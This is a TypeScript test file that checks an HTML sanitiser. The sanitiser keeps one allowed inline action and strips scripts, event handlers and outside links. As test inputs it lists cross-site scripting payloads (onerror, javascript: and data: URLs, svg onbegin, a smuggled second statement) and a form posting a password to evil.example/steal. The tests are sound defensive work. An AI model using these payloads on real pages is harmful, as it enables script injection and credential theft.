// @vitest-environment jsdom
import { afterEach, describe, expect, it } from 'vitest';
import { actionAt, readInlineAction, sanitizeMarkup } from './markup';

/**
 * The only name the tests let through. `alert(5)` has the right shape and is still refused,
 * because the name must be in this list.
 */
const KNOWN = ['GoToReport'];
/**
 * The trailing slash matters: the picture cases expect this string followed directly by the file
 * name.
 */
const ROOT = 'https://s.example/APP/NotificationImages/';

describe('readInlineAction', () => {
  // The pattern is anchored at both ends and takes digits alone, so a second statement, a minus
  // sign, a decimal point or a quoted number makes the whole handler read as null. Spaces and one
  // closing semicolon are allowed, and the argument comes back as a number, not text.
  it.each([
    ['GoToReport(5)', { name: 'GoToReport', arg: 5 }],
    ['  GoToReport( 12 ) ; ', { name: 'GoToReport', arg: 12 }],
    ['GoToReport(5);alert(1)', null],
    ['GoToReport(-1)', null],
    ['GoToReport(5.5)', null],
    ['GoToReport("5")', null],
    ['alert(5)', null],
    ['javascript:GoToReport(5)', null],
    ['', null],
  ])('%j reads as %j', (handler, expected) => {
    expect(readInlineAction(handler, KNOWN)).toEqual(expected);
  });
});

describe('sanitizeMarkup', () => {
  // `render` appends each host to the shared body, and the script test reads a flag on `window`.
  // Both are reset so that one case cannot affect the next.
  afterEach(() => {
    document.body.innerHTML = '';
    delete (window as { hacked?: boolean }).hacked;
  });

  // Sanitises with the known action but no picture roots, which is why the picture cases further
  // down call `sanitizeMarkup` themselves.
  function render(markup: string): HTMLElement {
    const host = document.createElement('div');
    host.innerHTML = sanitizeMarkup(markup, { actions: KNOWN });
    document.body.append(host);
    return host;
  }

  // The `onclick` is renamed before the parse, the attribute hook reads `GoToReport` and 5 from
  // the held name, and the marks are written in its place. The argument is compared with '5'
  // because attributes hold text.
  it('keeps a known action as our mark and drops the inline handler', () => {
    const host = render(
      '<div class="card" onclick="GoToReport(5)"><span>Direct Income</span></div>',
    );
    const card = host.querySelector('.card');
    expect(card?.getAttribute('onclick')).toBeNull();
    expect(card?.getAttribute('data-action')).toBe('GoToReport');
    expect(card?.getAttribute('data-action-arg')).toBe('5');
    expect(card?.textContent).toBe('Direct Income');
  });

  // The link's handler begins with a known call, yet the statement after it makes the whole
  // handler unreadable, so no mark may appear.
  it('drops scripts, error handlers and script addresses, and marks nothing for them', () => {
    const host = render(
      '<img src=x onerror="window.hacked=true"><script>window.hacked=true</script>' +
        '<a href="javascript:window.hacked=true" onclick="GoToReport(1);window.hacked=true">x</a>' +
        '<svg><animate onbegin="window.hacked=true"/></svg>',
    );
    expect(host.querySelector('script')).toBeNull();
    // Each attribute is flattened to `name=value`, so one pattern can catch both a name that
    // starts with `on` and a `javascript:` address in a value.
    const attributes = Array.from(host.querySelectorAll('*')).flatMap((el) =>
      Array.from(el.attributes).map((a) => `${a.name}=${a.value}`),
    );
    expect(attributes.filter((a) => /^on|javascript:/i.test(a))).toEqual([]);
    expect(host.querySelector('[data-action]')).toBeNull();
    expect((window as { hacked?: boolean }).hacked).toBeUndefined();
  });

  // The hook clears all three marks from a node before it reads the handler. With no `onclick`
  // here to write them again, none are left.
  it('does not trust action marks written by the service', () => {
    const host = render('<div data-action="GoToReport" data-action-arg="9">forged</div>');
    expect(host.querySelector('[data-action]')).toBeNull();
  });

  // DOMPurify removes a forbidden tag but keeps its children, so the input survives with its id
  // and name.
  it('drops a form but keeps its inputs, so nothing of the service can post anywhere', () => {
    const host = render(
      '<form action="https://evil.example/steal" method="post"><input id="FromDate" name="FromDate">' +
        '<input type="password" name="p"><button formaction="https://evil.example/b">Go</button></form>',
    );
    expect(host.querySelector('form')).toBeNull();
    expect(host.querySelector('#FromDate')?.getAttribute('name')).toBe('FromDate');
    expect(host.querySelector('[formaction], [action]')).toBeNull();
  });

  // The last column is the address expected in the external mark, null meaning neither mark nor
  // button role. A relative or fragment link fails to parse without a base, while a mail link
  // parses but has the wrong protocol. The plain http case gains a trailing slash because the
  // parsed address is stored, not the text as written.
  it.each([
    [
      'an off-site link',
      '<a href="https://evil.example/x?a=1">Win</a>',
      'https://evil.example/x?a=1',
    ],
    ['a plain http link', '<a href="http://evil.example">Win</a>', 'http://evil.example/'],
    ['a relative link', '<a href="index.html">Win</a>', null],
    ['a fragment link', '<a href="#top">Win</a>', null],
    ['a script link', '<a href="javascript:alert(1)">Win</a>', null],
    ['a data link', '<a href="data:text/html,<script>alert(1)</script>">Win</a>', null],
    ['a mail link', '<a href="mailto:x@evil.example">Win</a>', null],
  ])('takes the address off %s; only http(s) is kept, to ask about', (_name, markup, outside) => {
    const link = render(markup).querySelector('a');
    expect(link?.textContent).toBe('Win');
    expect(link?.hasAttribute('href')).toBe(false);
    expect(link?.getAttribute('data-external-link') ?? null).toBe(outside);
    expect(link?.getAttribute('role') ?? null).toBe(outside ? 'button' : null);
  });

  // The action wins over the address: once a handler is recognised, the `href` is not even
  // considered as an outside link, so one tap cannot mean two things.
  it('keeps our own action on a link and drops its address', () => {
    const link = render(
      '<a href="https://evil.example" onclick="GoToReport(2)">Open</a>',
    ).querySelector('a');
    expect(link?.getAttribute('data-action')).toBe('GoToReport');
    expect(link?.hasAttribute('href')).toBe(false);
    expect(link?.hasAttribute('data-external-link')).toBe(false);
  });

  it.each([
    [
      'a style attribute',
      '<div style="position:fixed;inset:0;z-index:99999">cover</div>',
      '[style]',
    ],
    ['a style sheet', '<style>body{display:none}</style><p>x</p>', 'style'],
    ['a frame', '<iframe src="https://evil.example"></iframe>', 'iframe'],
    [
      'a pop-over',
      '<div popover id="p">x</div><button popovertarget="p">b</button>',
      '[popover], [popovertarget]',
    ],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
    ['a base address', '<base href="https://evil.example/">', 'base'],
    ['a link target', '<a href="https://evil.example" target="_top">x</a>', '[target]'],
    ['a dialog', '<dialog open>x</dialog>', 'dialog'],
    ['an svg link', '<svg><a xlink:href="https://evil.example"><text>x</text></a></svg>', 'svg'],
    ['an image map', '<map name="m"><area href="https://evil.example"></map>', 'area, map'],
    // Each of these would load an address of another site.
    ['an image set', '<img alt="p" srcset="https://evil.example/t.png 2x">', '[srcset]'],
    ['a background', '<table background="https://evil.example/t.png"></table>', '[background]'],
  ])('drops %s', (_name, markup, selector) => {
    expect(render(markup).querySelector(selector)).toBeNull();
  });

  // A bare file name is completed with the root, and a full address passes only when the file sits
  // directly in it. In the null rows the image element stays but loses its `src`.
  it.each([
    ['a file under the root', 'x.png', `${ROOT}x.png`],
    ['a full address under the root', `${ROOT}y.png`, `${ROOT}y.png`],
    ['another site', 'https://evil.example/t.png', null],
    ['a path that climbs', '../../secret.png', null],
    ['a sub-folder of the root', `${ROOT}a/b.png`, null],
    ['a script address', 'javascript:alert(1)', null],
  ])('loads a picture named by %s only from the picture root', (_name, src, loaded) => {
    const host = document.createElement('div');
    host.innerHTML = sanitizeMarkup(`<img src="${src}" alt="p">`, { pictureRoots: [ROOT] });
    expect(host.querySelector('img')?.getAttribute('src') ?? null).toBe(loaded);
  });
});

describe('actionAt', () => {
  it('finds the marked ancestor of a tapped child inside the root only', () => {
    const root = document.createElement('div');
    root.innerHTML = sanitizeMarkup('<div onclick="GoToReport(3)"><b>Tap</b></div><p>plain</p>', {
      actions: KNOWN,
    });
    // A second mark, with argument 4, is placed around the root. From the plain paragraph the
    // upward search passes the root and finds this one, so null proves that a mark outside the
    // root is refused. From the bold text the nearest mark is the inner one, with 3.
    const outside = document.createElement('div');
    outside.setAttribute('data-action', 'GoToReport');
    outside.setAttribute('data-action-arg', '4');
    outside.append(root);
    expect(actionAt(root.querySelector('b'), root)).toEqual({ name: 'GoToReport', arg: 3 });
    expect(actionAt(root.querySelector('p'), root)).toBeNull();
  });
});
